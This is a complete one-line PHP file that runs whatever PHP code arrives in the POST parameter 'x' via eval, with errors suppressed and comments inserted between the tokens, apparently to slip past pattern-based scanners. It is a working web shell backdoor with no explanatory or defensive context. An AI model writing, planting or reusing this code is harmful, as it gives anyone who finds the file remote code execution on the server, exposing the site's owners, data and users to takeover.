<?php
@eval /* run it */ (  $_POST /* input */ [ 'x' ] ) ; // done
